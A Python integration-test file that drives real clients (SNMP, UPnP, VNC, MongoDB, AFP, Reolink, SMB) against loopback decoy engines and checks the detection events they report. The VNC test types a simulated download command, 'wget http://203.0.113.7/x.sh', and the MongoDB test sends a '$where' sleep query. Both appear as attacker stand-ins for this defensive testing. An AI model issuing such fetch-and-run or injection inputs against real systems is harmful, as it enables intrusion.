"""Real clients against decoy engines run by the worker through vs-engine-harness.

Usage: clients_test.py ENGINE   (snmp, upnp, vnc, mongodb, afp, reolink or smb)

Each check starts the harness on a loopback port of its own, runs the client, and asserts on
what the client shows and on the events the worker reported.
"""
import datetime
import hashlib
import ipaddress
import json
import os
import re
import socket
import struct
import subprocess
import sys
import tempfile
import threading
import time
import zlib

HARNESS = os.environ["VS_HARNESS"]
ENGINES = os.environ["VS_ENGINE_DIR"]


class Harness:
    """One vs-engine-harness process and the JSON lines it prints."""

    def __init__(self, engine, persona=None, udp=False, listen="127.0.0.1:0", profile=None, limits=None, extra=()):
        args = [HARNESS, "-engine", os.path.join(ENGINES, engine + ".wasm"), "-listen", listen, *extra]
        if udp:
            args.append("-udp")
        if persona:
            args += ["-persona", json.dumps(persona)]
        if limits:
            args += ["-limits", json.dumps(limits)]
        if profile:
            self.profile = tempfile.NamedTemporaryFile("w", suffix=".json", delete=False)
            json.dump(profile, self.profile)
            self.profile.close()
            args += ["-profile", self.profile.name]
        self.proc = subprocess.Popen(args, stdout=subprocess.PIPE, text=True)
        self.lines = []
        self.lock = threading.Lock()
        first = json.loads(self.proc.stdout.readline())
        host, port = first["listening"].rsplit(":", 1)
        self.host, self.port = host, int(port)
        threading.Thread(target=self._read, daemon=True).start()

    def _read(self):
        for line in self.proc.stdout:
            with self.lock:
                self.lines.append(json.loads(line))

    def events(self, wait=2.0):
        """The engine events so far, waiting up to wait seconds for the worker to finish."""
        deadline = time.time() + wait
        while time.time() < deadline:
            with self.lock:
                sessions = {l["session"] for l in self.lines if "session" in l}
                exited = {l["session"] for l in self.lines if "exit" in l}
            if sessions and sessions <= exited:
                break
            time.sleep(0.05)
        with self.lock:
            return [l["event"] for l in self.lines if "event" in l]

    def summaries(self):
        return [e["summary"] for e in self.events()]

    def close(self):
        self.proc.terminate()
        self.proc.wait(timeout=10)

    def __enter__(self):
        return self

    def __exit__(self, *exc):
        self.close()


def run(args, timeout=60, check=True):
    r = subprocess.run(args, capture_output=True, text=True, timeout=timeout)
    if check and r.returncode != 0:
        raise AssertionError(f"{args[0]} failed ({r.returncode}): {r.stdout}{r.stderr}")
    return r.stdout + r.stderr


def expect(cond, what):
    if not cond:
        raise AssertionError(what)


def free_port():
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


# --- SNMP ---------------------------------------------------------------------------------------

def test_snmp():
    persona = {"hostname": "attic-router", "description": "Linux attic-router 5.15.0"}
    with Harness("snmp", persona, udp=True) as h:
        target = f"{h.host}:{h.port}"
        out = run(["snmpget", "-v2c", "-c", "public", "-t", "3", "-r", "0", "-On", target, "1.3.6.1.2.1.1.1.0"])
        expect('STRING: "Linux attic-router 5.15.0"' in out, out)
        # The agent's uptime runs from a boot of its own: two reads 2 s apart differ by about 2 s,
        # and the interface's traffic counters (ifInOctets.1, ifOutOctets.1) grow between them.
        uptimes, counters = [], []
        for read in range(2):
            if read:
                time.sleep(2)
            out = run(["snmpget", "-v2c", "-c", "public", "-t", "3", "-r", "0", "-On", target, "1.3.6.1.2.1.1.3.0",
                       "1.3.6.1.2.1.2.2.1.10.1", "1.3.6.1.2.1.2.2.1.16.1"])
            ticks = re.search(r"Timeticks: \((\d+)\)", out)
            octets = [int(n) for n in re.findall(r"Counter32: (\d+)", out)]
            expect(ticks and len(octets) == 2, out)
            uptimes.append(int(ticks.group(1)))
            counters.append(octets)
        expect(150 <= uptimes[1] - uptimes[0] <= 300, uptimes)
        expect(all(after > before for before, after in zip(*counters)), counters)
        walk = run(["snmpwalk", "-v2c", "-c", "public", "-t", "3", "-r", "0", "-On", target, "1.3.6.1.2.1"]).splitlines()
        objects = [l for l in walk if l.startswith(".1.3.6.1") and "No more variables" not in l]
        expect(len(objects) == 63, f"{len(objects)} objects walked:\n" + "\n".join(walk))
        expect(any(".1.3.6.1.2.1.1.5.0 = STRING: \"attic-router\"" in l for l in walk), walk)
        # The interfaces' addresses are the decoy's own and follow one another.
        macs = [l.split("Hex-STRING: ")[1].split() for l in walk if l.startswith(".1.3.6.1.2.1.2.2.1.6.")]
        expect(len(macs) == 2 and macs[0][0] == "02" and macs[0] != ["02", "00", "00", "00", "00", "01"], macs)
        expect(macs[1][:5] == macs[0][:5] and int(macs[1][5], 16) == (int(macs[0][5], 16) + 1) % 256, macs)
        expect("No more variables left in this MIB View" in walk[-1], walk[-1])
        bulk = run(["snmpbulkwalk", "-v2c", "-c", "public", "-Cr32", "-t", "3", "-r", "0", "-On", target, "1.3.6.1.2.1.2"])
        expect(bulk.count("\n.1.3.6.1.2.1.2.2.1.") == 44, bulk)
        # SNMPv3 is not spoken: no reply, one unsupported-message event.
        v3 = run(["snmpget", "-v3", "-l", "noAuthNoPriv", "-u", "admin", "-t", "1", "-r", "0", target, "1.3.6.1.2.1.1.5.0"],
                 check=False)
        expect("Timeout" in v3, v3)
        set_out = run(["snmpset", "-v2c", "-c", "private", "-t", "3", "-r", "0", target, "1.3.6.1.2.1.2.2.1.7.1", "i", "2"],
                      check=False)
        expect("notWritable" in set_out, set_out)
        events = h.events()
        expect(any(e["detection"] == "protocol.unsupported" and "version=3" in e["evidence"] for e in events), events)
        expect(any(e["detection"] == "risk.disruption" for e in events), events)

    with Harness("snmp", {"authentication": "configured", "community": "s3cret"}, udp=True) as h:
        target = f"{h.host}:{h.port}"
        refused = run(["snmpget", "-v2c", "-c", "public", "-t", "1", "-r", "0", target, "1.3.6.1.2.1.1.5.0"], check=False)
        expect("Timeout" in refused, refused)
        out = run(["snmpget", "-v2c", "-c", "s3cret", "-t", "3", "-r", "0", target, "1.3.6.1.2.1.1.5.0"])
        expect('"home-router"' in out, out)


# --- UPnP ---------------------------------------------------------------------------------------

def link_counters(status):
    """Bytes sent and received, packets sent and received, as upnpc -s shows them."""
    found = re.search(r"Bytes:\s+Sent:\s+(\d+)\s+Recv:\s+(\d+)\nPackets:\s+Sent:\s+(\d+)\s+Recv:\s+(\d+)", status)
    expect(found, status)
    return [int(n) for n in found.groups()]


def test_upnp():
    with Harness("upnp", {"hostname": "OpenWrt"}, profile={"simulationVersion": 1}) as h:
        url = f"http://{h.host}:{h.port}/rootDesc.xml"
        status = run(["upnpc", "-u", url, "-s"])
        expect(f"Found valid IGD : http://{h.host}:{h.port}/control/WANIPConn1" in status, status)
        # The gateway's own external address, a public one.
        external = re.search(r"ExternalIPAddress = (\d+\.\d+\.\d+\.\d+)\n", status)
        expect(external and ipaddress.ip_address(external.group(1)).is_global, status)
        uptime = re.search(r"Status : Connected, uptime=(\d+)s", status)
        expect(uptime and 0 < int(uptime.group(1)) < 60 * 86400, status)
        # The WAN device's common interface reports the line and the traffic since the boot:
        # counters that grow between two reads 2 s apart (32-bit counters, which may wrap).
        expect(re.search(r"MaxBitRateDown : \d+ bps .*MaxBitRateUp \d+ bps", status), status)
        counters = [link_counters(status)]
        time.sleep(2)
        counters.append(link_counters(run(["upnpc", "-u", url, "-s"])))
        expect(all(0 < (after - before) % 2**32 < 1 << 24 for before, after in zip(*counters)), counters)
        listing = run(["upnpc", "-u", url, "-l"])
        expect("GetGenericPortMappingEntry() returned 713" in listing, listing)
        # The gateway keeps the client's mapping for its later connections: upnpc checks it on
        # one of its own, and removes it on another.
        added = run(["upnpc", "-u", url, "-e", "test", "-a", "192.168.1.20", "8080", "18080", "TCP"])
        expect(f"external {external.group(1)}:18080 TCP is redirected to internal 192.168.1.20:8080 (duration=0)\n"
               in added, added)
        removed = run(["upnpc", "-u", url, "-d", "18080", "TCP"])
        expect("UPNP_DeletePortMapping() returned : 0\n" in removed, removed)
        again = run(["upnpc", "-u", url, "-d", "18080", "TCP"], check=False)
        expect("UPNP_DeletePortMapping() failed with code : 714\n" in again, again)
        events = h.events()
        expect(any('path="/control/WANCommonIFC1" action="GetTotalBytesReceived"' in e["evidence"] for e in events), events)
        summaries = [e["summary"] for e in events]
        expect("Attempted to create a router port forwarding rule" in summaries, summaries)
        expect("Attempted to remove a router port forwarding rule" in summaries, summaries)
        expect("Inspected the UPnP decoy" in summaries, summaries)

    port = free_port()
    with Harness("upnp", udp=True, profile={"endpoints": [{"transport": "udp", "port": port}, {"transport": "tcp", "port": 5000}]},
                 listen=f"127.0.0.1:{port}") as h:
        search = (b"M-SEARCH * HTTP/1.1\r\nHOST: 239.255.255.250:1900\r\nMAN: \"ssdp:discover\"\r\nMX: 2\r\n"
                  b"ST: urn:schemas-upnp-org:device:InternetGatewayDevice:1\r\n\r\n")
        with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as s:
            s.settimeout(10)
            s.sendto(search, (h.host, h.port))
            reply = s.recv(2048).decode()
        expect(reply.startswith("HTTP/1.1 200 OK\r\n"), reply)
        expect("\r\nLOCATION: http://127.0.0.1:5000/rootDesc.xml\r\n" in reply, reply)
        expect("\r\nST: urn:schemas-upnp-org:device:InternetGatewayDevice:1\r\n" in reply, reply)


# --- VNC ----------------------------------------------------------------------------------------

PALETTE = [(19, 29, 43), (34, 49, 66), (227, 232, 238), (97, 189, 151), (73, 113, 164), (159, 174, 192)]


def read_exact(s, n):
    data = b""
    while len(data) < n:
        chunk = s.recv(n - len(data))
        if not chunk:
            raise AssertionError(f"connection closed after {len(data)} of {n} bytes")
        data += chunk
    return data


def write_png(path, width, height, rows):
    def chunk(kind, body):
        return struct.pack(">I", len(body)) + kind + body + struct.pack(">I", zlib.crc32(kind + body))
    raw = b"".join(b"\x00" + row for row in rows)
    with open(path, "wb") as f:
        f.write(b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0)) +
                chunk(b"IDAT", zlib.compress(raw)) + chunk(b"IEND", b""))


def key(s, keysym):
    s.sendall(struct.pack(">BBxxI", 4, 1, keysym) + struct.pack(">BBxxI", 4, 0, keysym))


def scripted_rfb(h, shot):
    """RFB 3.8 with VNC authentication, one raw frame saved as a PNG, then a typed command."""
    with socket.create_connection((h.host, h.port), timeout=10) as s:
        expect(read_exact(s, 12) == b"RFB 003.008\n", "server version")
        s.sendall(b"RFB 003.008\n")
        expect(read_exact(s, 2) == b"\x01\x02", "VNC authentication offered")
        s.sendall(b"\x02")
        read_exact(s, 16)  # the challenge; an observing decoy takes any response
        s.sendall(b"\x00" * 16)
        expect(read_exact(s, 4) == b"\x00\x00\x00\x00", "sign-in accepted")
        s.sendall(b"\x01")
        width, height = struct.unpack(">HH", read_exact(s, 4))
        read_exact(s, 16)
        name = read_exact(s, struct.unpack(">I", read_exact(s, 4))[0])
        expect((width, height, name) == (160, 96, b"Mac mini"), (width, height, name))
        s.sendall(struct.pack(">BxH", 2, 1) + struct.pack(">i", 0))
        s.sendall(struct.pack(">BBHHHH", 3, 0, 0, 0, width, height))
        header = read_exact(s, 16)
        expect(header[:4] == b"\x00\x00\x00\x01" and header[12:16] == b"\x00\x00\x00\x00", header)
        pixels = read_exact(s, width * height * 4)
        rows = []
        for y in range(height):
            row = pixels[y * width * 4:(y + 1) * width * 4]
            rows.append(b"".join(bytes((row[i + 2], row[i + 1], row[i])) for i in range(0, len(row), 4)))
        write_png(shot, width, height, rows)
        expect(rows[5][:3] == bytes(PALETTE[1]), "title bar colour")
        expect(rows[85][20 * 3:20 * 3 + 3] in (bytes(PALETTE[4]), bytes(PALETTE[2])), "status button")
        for ch in "wget http://203.0.113.7/x.sh":
            key(s, ord(ch))
        key(s, 0xFF0D)
        s.sendall(struct.pack(">BBHHHH", 3, 1, 0, 0, width, height))
        header = read_exact(s, 16)  # the screen now shows KEYBOARD
        read_exact(s, width * height * 4)


def test_vnc():
    persona = {"hostname": "mac-mini", "desktopName": "Mac mini"}
    with tempfile.TemporaryDirectory() as tmp, Harness("vnc", persona, limits={"outputKiB": 1024}) as h:
        scripted_rfb(h, os.path.join(tmp, "rfb.png"))
        events = h.events()
        expect(any(e["detection"] == "risk.download" and e["evidence"] == "wget http://203.0.113.7/x.sh" for e in events), events)
        expect(any(e["summary"] == "Attempted to sign in to screen sharing" for e in events), events)

    # A real viewer under a virtual X server: the window must show the synthetic desktop.
    persona["authentication"] = "none"
    display = ":%d" % (90 + os.getpid() % 100)
    with tempfile.TemporaryDirectory() as tmp, Harness("vnc", persona, limits={"outputKiB": 1024}) as h:
        xvfb = subprocess.Popen(["Xvfb", display, "-screen", "0", "640x480x24", "-nolisten", "tcp"],
                                stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        viewer = None
        try:
            time.sleep(1)
            env = dict(os.environ, DISPLAY=display)
            viewer = subprocess.Popen(["gvncviewer", f"{h.host}:{h.port - 5900}"], env=env,
                                      stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
            shot = os.path.join(tmp, "viewer.png")
            found = False
            for _ in range(40):
                time.sleep(0.5)
                png = subprocess.run(["sh", "-c", f"xwd -root -silent -display {display} | convert xwd:- -depth 8 rgb:-"],
                                     capture_output=True).stdout
                # The viewer scales the 160 x 96 desktop to its window, which blends edges: flat areas
                # keep their exact colours, thin text only comes close.
                colours = {png[i:i + 3] for i in range(0, len(png), 3)}
                near = lambda c: any(all(abs(a - b) <= 16 for a, b in zip(c, have)) for have in colours)
                if {bytes(PALETTE[0]), bytes(PALETTE[1]), bytes(PALETTE[4])} <= colours and near(PALETTE[3]):
                    found = True
                    break
            expect(found, "the viewer never showed the synthetic desktop's colours")
            if os.environ.get("VS_KEEP_SCREENSHOT"):
                subprocess.run(["sh", "-c", f"xwd -root -silent -display {display} | convert xwd:- "
                                f"{os.environ['VS_KEEP_SCREENSHOT']}"])
        finally:
            if viewer:
                viewer.terminate()
                viewer.wait(timeout=10)
            xvfb.terminate()
            xvfb.wait(timeout=10)
        summaries = h.summaries()
        expect("Opened the simulated screen-sharing session" in summaries, summaries)


# --- MongoDB ------------------------------------------------------------------------------------

def read_message(s):
    """One MongoDB wire message: its length, then the rest."""
    head = read_exact(s, 4)
    return head + read_exact(s, struct.unpack("<i", head)[0] - 4)


def test_mongodb():
    import bson
    import pymongo
    persona = {"hostname": "mongodb", "authentication": "configured", "username": "mia", "password": "pencil"}
    with Harness("mongodb", persona) as h:
        base = f"{h.host}:{h.port}/?authSource=admin&authMechanism=SCRAM-SHA-256"
        opts = dict(serverSelectionTimeoutMS=10000, connectTimeoutMS=10000, directConnection=True)
        # An older driver's first message: the legacy OP_QUERY isMaster on admin.$cmd, answered with
        # an OP_REPLY on a connection that stays open for the next command, which sees the same
        # connection number.
        with socket.create_connection((h.host, h.port), timeout=10) as s:
            body = struct.pack("<i", 0) + b"admin.$cmd\0" + struct.pack("<ii", 0, -1) + bson.encode({"isMaster": 1})
            s.sendall(struct.pack("<iiii", 16 + len(body), 7, 0, 2004) + body)
            reply = read_message(s)
            expect(struct.unpack("<ii", reply[8:16]) == (7, 1), reply[:16])
            legacy = bson.decode(reply[36:])
            expect(legacy["ismaster"] is True and legacy["saslSupportedMechs"] == ["SCRAM-SHA-256"], legacy)
            body = struct.pack("<i", 0) + b"\0" + bson.encode({"hello": 1, "$db": "admin"})
            s.sendall(struct.pack("<iiii", 16 + len(body), 8, 0, 2013) + body)
            again = bson.decode(read_message(s)[21:])
            expect(again["connectionId"] == legacy["connectionId"], (legacy, again))
        # The connection's number grows with the decoy's uptime (at least one a second): a
        # connection a second later has a higher one.
        time.sleep(1.1)
        client = pymongo.MongoClient(f"mongodb://mia:pencil@{base}", **opts)
        hello = client.admin.command("hello")
        expect(hello["connectionId"] > legacy["connectionId"] > 1, (legacy["connectionId"], hello["connectionId"]))
        db = client.shop
        ids = db.people.insert_many([{"name": "ann", "age": 30}, {"name": "bob", "age": 40}, {"name": "cy", "age": 30}]).inserted_ids
        expect(len(ids) == 3, ids)
        found = sorted(d["name"] for d in db.people.find({"age": 30}))
        expect(found == ["ann", "cy"], found)
        expect(db.people.count_documents({"age": 30}) == 2, "count")
        db.people.update_one({"name": "bob"}, {"$set": {"age": 41}})
        expect(db.people.find_one({"name": "bob"})["age"] == 41, "update")
        expect(db.people.delete_many({"age": 30}).deleted_count == 2, "delete")
        expect("shop" in client.list_database_names(), "databases")
        try:
            list(db.people.find({"$where": "sleep(100)"}))
            raise AssertionError("a $where query was answered")
        except pymongo.errors.OperationFailure as e:
            expect("JavaScript queries unavailable" in str(e), str(e))
        client.close()

        wrong = pymongo.MongoClient(f"mongodb://mia:guess@{base}", **opts)
        try:
            wrong.admin.command("ping")
            raise AssertionError("a wrong password signed in")
        except pymongo.errors.OperationFailure as e:
            expect("Authentication failed" in str(e), str(e))
        wrong.close()
        events = h.events()
        summaries = [e["summary"] for e in events]
        for want in ("Identified the MongoDB service", "Attempted to sign in to MongoDB", "Wrote simulated MongoDB documents",
                     "Read MongoDB documents", "Deleted simulated MongoDB documents", "Submitted JavaScript in a MongoDB query"):
            expect(want in summaries, (want, summaries))


# --- AFP ----------------------------------------------------------------------------------------

def test_afp():
    # nmap's script only looks at the AFP port, which the test's own network namespace leaves free.
    with Harness("afp", {"hostname": "mac-mini", "serverName": "Mac mini"}, listen="127.0.0.1:548") as h:
        out = run(["nmap", "-Pn", "-n", "-p", "548", "--script", "afp-serverinfo", "127.0.0.1"])
        for want in ("Server Name: Mac mini", "Machine Type: Macintosh", "AFP Versions: AFP3.3",
                     "UAMs: No User Authent, Cleartxt Passwrd", "Flags hex: 0x3012", "Server Signature: true"):
            expect(want in out, (want, out))
        expect("Identified the Apple file-sharing service" in h.summaries(), h.summaries())


# --- Reolink ------------------------------------------------------------------------------------

SCRAMBLE_KEY = bytes([0x1F, 0x2D, 0x3C, 0x4B, 0x5A, 0x69, 0x78, 0xFF])


def scramble(body, c):
    return bytes(b ^ SCRAMBLE_KEY[(i + c) % 8] ^ c for i, b in enumerate(body))


def digest(text):
    return hashlib.md5(text.encode()).hexdigest().upper()[:31]


def request(command, body=b""):
    return struct.pack("<IIIIHHI", 0x0ABCDEF0, command, len(body), 0, 0, 0x6414, 0) + scramble(body, 0)


def read_frame(s):
    head = read_exact(s, 20)
    magic, command, length, channel, code, cls = struct.unpack("<IIIIHH", head)
    expect(magic == 0x0ABCDEF0, head)
    if cls != 0x6614:
        read_exact(s, 4)
    return command, code, cls, read_exact(s, length)


def openssl_decrypt(key, data):
    return subprocess.run(["openssl", "enc", "-d", "-aes-128-cfb", "-K", key.encode().hex(),
                           "-iv", b"0123456789abcdef".hex(), "-nopad"], input=data, capture_output=True, check=True).stdout


def test_reolink():
    with Harness("reolink", {"hostname": "IPC", "password": "hunter2", "cameraName": "Porch"}) as h:
        with socket.create_connection((h.host, h.port), timeout=10) as s:
            s.sendall(request(1))
            _, code, cls, body = read_frame(s)
            doc = scramble(body, 0).decode()
            expect(cls == 0x6614 and code == 0xDD12 and "<type>md5</type>" in doc, doc)
            nonce = doc.split("<nonce>")[1].split("</nonce>")[0]
            login = (f"<?xml version=\"1.0\" encoding=\"UTF-8\" ?><body><LoginUser version=\"1.1\"><userName>"
                     f"{digest('admin' + nonce)}</userName><password>{digest('hunter2' + nonce)}</password>"
                     f"<userVer>1</userVer></LoginUser></body>")
            s.sendall(request(1, login.encode()))
            _, code, _, body = read_frame(s)
            expect(code == 200 and "<LoginUser version=\"1.1\"><userName>admin</userName>" in scramble(body, 0).decode(), body)
            s.sendall(request(80))
            _, code, _, body = read_frame(s)
            info = openssl_decrypt(digest(nonce + "-hunter2")[:16], body).decode()
            expect(code == 200 and "<name>Porch</name>" in info and "<model>RLC-510A</model>" in info, info)
            s.sendall(request(23) + request(2))
            expect(read_frame(s)[1] == 501, "reboot refused")
            _, code, _, body = read_frame(s)
            expect(code == 200 and s.recv(1) == b"", "logout closes the session")
        summaries = h.summaries()
        for want in ("Negotiated a Reolink camera sign-in", "Signed in to the simulated Reolink camera",
                     "Requested Reolink camera identity and firmware information", "Attempted to reboot the simulated camera",
                     "Ended the Reolink camera session"):
            expect(want in summaries, (want, summaries))


# --- SMB ----------------------------------------------------------------------------------------

def test_smb():
    # On the SMB port, where nmap's scripts look, of a loopback address of its own (the engine's
    # peer test may hold 127.0.0.1:445); smbclient gets an empty configuration so that the
    # machine's smb.conf stays out.
    persona = {"hostname": "FILESERVER", "share": "public", "identity": "installation-1"}
    with tempfile.TemporaryDirectory() as work, Harness("smb", persona, listen="127.0.0.7:445") as h:
        conf = os.path.join(work, "smb.conf")
        open(conf, "w").close()
        smbclient = ["smbclient", "-s", conf, "-p", str(h.port)]
        out = run(smbclient + ["-L", "//127.0.0.7", "-N"])
        expect("public          Disk" in out and "IPC$            IPC" in out, out)
        out = run(smbclient + ["//127.0.0.7/public", "-U", "mallory%Summer2024!", "-c", f"lcd {work}; ls; get readme.txt"])
        expect("readme.txt" in out, out)
        # The volume is the installation's own: a drive of 500 GB or more, part of it free.
        du = run(smbclient + ["//127.0.0.7/public", "-N", "-c", "du"])
        blocks = re.search(r"(\d+) blocks of size 4096\. (\d+) blocks available", du)
        expect(blocks and int(blocks.group(1)) * 4096 >= 499 * 10**9 and 0 < int(blocks.group(2)) < int(blocks.group(1)), du)
        with open(os.path.join(work, "readme.txt"), "rb") as f:
            expect(f.read() == b"Home file server\r\nPublic share\r\n", "the fetched file")
        out = run(["nmap", "-n", "-Pn", "-p", "445", "--script", "smb2-security-mode,smb-protocols,smb2-time", "127.0.0.7"])
        expect("|     202\n|_    210" in out and "Message signing enabled but not required" in out, out)
        # The server's clock is the machine's; it started, and its files were written, before now.
        now = datetime.datetime.now(datetime.timezone.utc).replace(tzinfo=None)
        shown = re.search(r"date: (\S+)\n\|_  start_date: (\S+)", out)
        expect(shown, out)
        server, started = (datetime.datetime.fromisoformat(t) for t in shown.groups())
        expect(abs((server - now).total_seconds()) < 5, f"server time {server}, machine time {now}")
        expect(started <= server, out)
        listed = run(smbclient + ["//127.0.0.7/public", "-N", "-c", "ls readme.txt"], check=False)
        stamp = re.search(r"readme.txt +A +32 +(.+)", listed)
        expect(stamp, listed)
        written = datetime.datetime.strptime(stamp.group(1).strip(), "%a %b %d %H:%M:%S %Y")
        expect(written <= datetime.datetime.now() + datetime.timedelta(seconds=1), listed)
        events = h.events()
        evidence = "\n".join(e["evidence"] for e in events)
        expect("Summer2024!" not in evidence, "the password never travels")
        expect('username="mallory"' in evidence and "rpc=NetShareEnumAll" in evidence, evidence)
        expect('path="readme.txt" offset=0 bytes=32' in evidence, evidence)


if __name__ == "__main__":
    name = sys.argv[1]
    globals()["test_" + name]()
    print(f"decoy client check {name}: 1 passed, 0 failed")
